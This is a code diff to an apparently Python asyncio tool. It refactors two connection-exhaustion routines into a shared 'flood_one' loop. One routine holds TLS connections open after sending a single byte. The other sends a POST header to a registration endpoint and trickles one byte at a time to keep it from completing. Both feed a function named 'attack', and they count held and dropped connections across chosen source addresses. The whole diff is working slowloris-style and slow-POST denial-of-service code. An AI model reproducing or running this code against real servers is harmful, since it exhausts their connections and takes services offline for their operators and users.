@@ -36,7 +36,9 @@ def client_context():
     return context
 
 
-async def hold_one(host, port, source, context, deadline, stats):
+async def flood_one(host, port, source, context, deadline, stats, first, keep):
+    """Connects again and again until the deadline: sends `first`, counts the connection held,
+    then awaits keep(reader, writer), which returns when the server has let go of it."""
     while time.monotonic() < deadline:
         stats["attempts"] += 1
         writer = None
@@ -46,14 +48,12 @@ async def hold_one(host, port, source, context, deadline, stats):
                 asyncio.open_connection(host, port, ssl=context, local_addr=(source, 0)),
                 timeout=max(0.1, deadline - time.monotonic()))
             stats["handshakes"] += 1
-            writer.write(b"G")
+            writer.write(first)
             await writer.drain()
             holding = True
             stats["held"] += 1
-            # Waits until the server drops the connection, or the attack ends.
-            await asyncio.wait_for(reader.read(65536),
-                                   timeout=max(0.1, deadline - time.monotonic()))
-            stats["dropped"] += 1
+            if await keep(reader, writer):
+                stats["dropped"] += 1
         except asyncio.TimeoutError:
             pass
         except (OSError, ssl.SSLError, ConnectionError):
@@ -70,48 +70,35 @@ async def hold_one(host, port, source, context, deadline, stats):
                 writer.close()
 
 
+async def hold_one(host, port, source, context, deadline, stats):
+    async def keep(reader, writer):
+        # Waits until the server drops the connection, or the attack ends.
+        await asyncio.wait_for(reader.read(65536),
+                               timeout=max(0.1, deadline - time.monotonic()))
+        return True
+
+    await flood_one(host, port, source, context, deadline, stats, b"G", keep)
+
+
 async def trickle_one(host, port, source, context, deadline, stats, length, every):
     head = ("POST /api/skiffra/v2/register HTTP/1.1\r\nhost: %s\r\n"
             "content-type: application/json\r\ncontent-length: %d\r\n\r\n" % (host, length))
-    while time.monotonic() < deadline:
-        stats["attempts"] += 1
-        writer = None
-        holding = False
-        try:
-            reader, writer = await asyncio.wait_for(
-                asyncio.open_connection(host, port, ssl=context, local_addr=(source, 0)),
-                timeout=max(0.1, deadline - time.monotonic()))
-            stats["handshakes"] += 1
-            writer.write(head.encode())
-            await writer.drain()
-            holding = True
-            stats["held"] += 1
-            sent = 0
-            while time.monotonic() < deadline and sent < length:
-                try:
-                    # Anything the server says (an answer, its close) ends this one.
-                    await asyncio.wait_for(reader.read(65536),
-                                           timeout=min(every, max(0.1, deadline - time.monotonic())))
-                    break
-                except asyncio.TimeoutError:
-                    writer.write(b"{")
-                    await writer.drain()
-                    sent += 1
-            if time.monotonic() < deadline:
-                stats["dropped"] += 1
-        except asyncio.TimeoutError:
-            pass
-        except (OSError, ssl.SSLError, ConnectionError):
-            if holding:
-                stats["dropped"] += 1
-            else:
-                stats["refused"] += 1
-                await asyncio.sleep(0.005)
-        finally:
-            if holding:
-                stats["held"] -= 1
-            if writer is not None:
-                writer.close()
+
+    async def keep(reader, writer):
+        sent = 0
+        while time.monotonic() < deadline and sent < length:
+            try:
+                # Anything the server says (an answer, its close) ends this one.
+                await asyncio.wait_for(reader.read(65536),
+                                       timeout=min(every, max(0.1, deadline - time.monotonic())))
+                break
+            except asyncio.TimeoutError:
+                writer.write(b"{")
+                await writer.drain()
+                sent += 1
+        return time.monotonic() < deadline
+
+    await flood_one(host, port, source, context, deadline, stats, head.encode(), keep)
 
 
 async def attack(args):
